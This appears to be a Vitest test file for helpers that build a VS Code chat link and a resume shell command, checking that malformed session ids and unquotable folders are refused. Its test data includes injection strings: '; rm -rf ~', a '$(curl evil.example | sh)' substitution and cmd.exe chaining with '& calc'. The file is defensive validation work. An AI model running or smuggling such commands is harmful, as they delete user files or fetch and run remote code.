/*
 * Checks which session ids, entry points and folders the chat-link helpers accept, and the exact
 * link or command text they build. One list of malformed ids runs through both the link and the
 * resume command, since each must answer null rather than carry extra text along. The folder cases
 * come in two layers: `quotablePath` is tested character by character, then `resumeCommand` is
 * shown to drop its `cd` part for folders that fail.
 */
import { describe, expect, test } from 'vitest'
import { quotablePath, resumeCommand, startedInVSCode, vscodeChatUrl } from './chat-links.js'

const SID = '0b7d8f1e-1111-4222-8333-944445555666'
/**
 * Has capital hex digits, so it passes only while `SESSION_ID` keeps its `i` flag.
 */
const UPPER_SID = 'ABCDEF01-2345-6789-ABCD-EF0123456789'

/** Ids that a transcript's file name could carry but that are no session id. */
const NOT_IDS = [
  ['an id with a suffix', `${SID}x`],
  ['an id with a trailing line feed', `${SID}\n`],
  ['an id with a leading space', ` ${SID}`],
  ['an id followed by a command', `${SID}; rm -rf ~`],
  ['a command substitution', '$(curl evil.example | sh)'],
  ['a short group', '0b7d8f1e-111-4222-8333-944445555666'],
  ['a non-hexadecimal digit', '0b7d8f1g-1111-4222-8333-944445555666'],
  ['empty', ''],
]

describe('startedInVSCode', () => {
  test.each([
    ['the VS Code entry point', 'claude-vscode', true],
    ['the terminal', 'cli', false],
    ['another letter case', 'Claude-VSCode', false],
    ['absent', undefined, false],
    ['null', null, false],
  ])('%s', (_name, entrypoint, vscode) => {
    expect(startedInVSCode(entrypoint)).toBe(vscode)
  })
})

describe('vscodeChatUrl', () => {
  test.each([SID, UPPER_SID])('addresses the extension with the id %s', (id) => {
    const link = vscodeChatUrl(id)
    // Hex digits and hyphens pass through `encodeURIComponent` unchanged, so the id appears
    // verbatim.
    expect(link).toBe(`vscode://anthropic.claude-code/open?session=${id}`)
    const url = new URL(link ?? '')
    expect([url.protocol, url.host, url.pathname, [...url.searchParams]]).toEqual([
      'vscode:',
      'anthropic.claude-code',
      '/open',
      [['session', id]],
    ])
  })

  // The trailing line feed is refused because `$` without the `m` flag matches only at the very
  // end of the text in JavaScript.
  test.each(NOT_IDS)('gives no link for %s', (_name, id) => {
    expect(vscodeChatUrl(id)).toBeNull()
  })

  // `RegExp.test` turns its argument into a string, so the last two values would match as ids;
  // only the `typeof` check stops them.
  test.each([42, null, undefined, { toString: () => SID }, [SID]])('gives no link for the non-string %o', (id) => {
    expect(vscodeChatUrl(id)).toBeNull()
  })
})

describe('quotablePath', () => {
  test.each([
    ['a Windows folder with spaces and brackets', 'C:\\Users\\dev\\My Project (2)'],
    ['letters outside ASCII', '/home/dev/café/项目'],
    ['characters inert between single quotes in bash and PowerShell', '/home/dev/a$b`c;d(e)f*g'],
    ['empty', ''],
  ])('accepts %s', (_name, path) => {
    expect(quotablePath(path)).toBe(true)
  })

  test.each([
    ['an apostrophe', "'"],
    ['a left single quote', '\u2018'],
    ['a right single quote', '\u2019'],
    ['a low single quote', '\u201a'],
    ['a reversed single quote', '\u201b'],
    ['NUL', '\u0000'],
    ['a line feed', '\n'],
    ['a carriage return', '\r'],
    ['unit separator', '\u001f'],
    ['DEL', '\u007f'],
    ['an ampersand', '&'],
    ['a pipe', '|'],
    ['a less-than sign', '<'],
    ['a greater-than sign', '>'],
    ['a caret', '^'],
    ['a percent sign', '%'],
    ['a double quote', '"'],
    ['an exclamation mark', '!'],
  ])('refuses %s', (_name, ch) => {
    // The rest of this path is acceptable, so a refusal can come only from `ch`. Unit separator
    // (0x1f) falls just under the 0x20 limit, while DEL (0x7f) lies above it and needs its own
    // entry in the set.
    expect(quotablePath(`C:\\Users\\dev\\a${ch}b`)).toBe(false)
  })
})

describe('resumeCommand', () => {
  test('changes into a quotable folder first', () => {
    expect(resumeCommand({ sessionId: SID, projectPath: '/home/dev/web app' })).toBe(
      `cd '/home/dev/web app'; claude --resume ${SID}`,
    )
  })

  test.each([
    ['a folder with an apostrophe', "/home/dev/ann's app"],
    ['a folder with a PowerShell single quote', '/home/dev/ann\u2019s app'],
    ['a folder that would chain a command in cmd.exe', 'C:\\work\\a & calc'],
    ['a folder that would expand a variable in cmd.exe', 'C:\\work\\%PATH%'],
    ['a folder with a line feed', '/home/dev/a\ntouch pwned'],
    ['an empty folder', ''],
    ['a null folder', null],
    ['an absent folder', undefined],
  ])('gives only the resume part for %s', (_name, projectPath) => {
    // An unusable folder costs only the `cd`, not the command. `quotablePath` accepts an empty
    // path, so it is the truthiness check before it that keeps `cd ''` out.
    expect(resumeCommand({ sessionId: SID, projectPath })).toBe(`claude --resume ${SID}`)
  })

  test('keeps the letter case of an upper-case id', () => {
    expect(resumeCommand({ sessionId: UPPER_SID })).toBe(`claude --resume ${UPPER_SID}`)
  })

  // The id is tested before the folder is looked at, so a good folder cannot rescue a bad id.
  test.each(NOT_IDS)('gives no command for %s, even with a quotable folder', (_name, sessionId) => {
    expect(resumeCommand({ sessionId, projectPath: '/home/dev/web' })).toBeNull()
  })
})
